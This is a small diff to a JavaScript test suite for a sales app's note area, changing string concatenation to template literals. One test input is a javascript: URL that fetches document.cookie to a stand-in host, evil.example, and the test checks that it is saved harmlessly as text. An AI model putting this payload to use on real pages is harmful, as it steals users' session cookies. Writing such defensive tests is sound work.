@@ -74,7 +74,7 @@ describe("note area of a sale", () => {
   });
 
   it("counts UTF-16 code units", () => {
-    expect(noteArea({ suplier: 1, ket: "😀".repeat(24) + "x" })).toBe("download");
+    expect(noteArea({ suplier: 1, ket: `${"😀".repeat(24)}x` })).toBe("download");
     expect(supplierKind("1.0")).toBe(1);
   });
 });
@@ -232,7 +232,7 @@ describe("actions on a sale", () => {
 
   it.each([
     ["a plain note", "Token: 5723-1190-8842-3307-6651 / 2 x 100.000 / SUGENG RIYADI / R1 1300VA"],
-    ["a script address", "javascript:fetch('//evil.example/'+document.cookie)//" + "x".repeat(20)],
+    ["a script address", `javascript:fetch('//evil.example/'+document.cookie)//${"x".repeat(20)}`],
   ])("saves %s as a text file, fetching nothing", async (_case, text) => {
     const { ports, page } = await opened();
     await page.download(sale(text, 1));
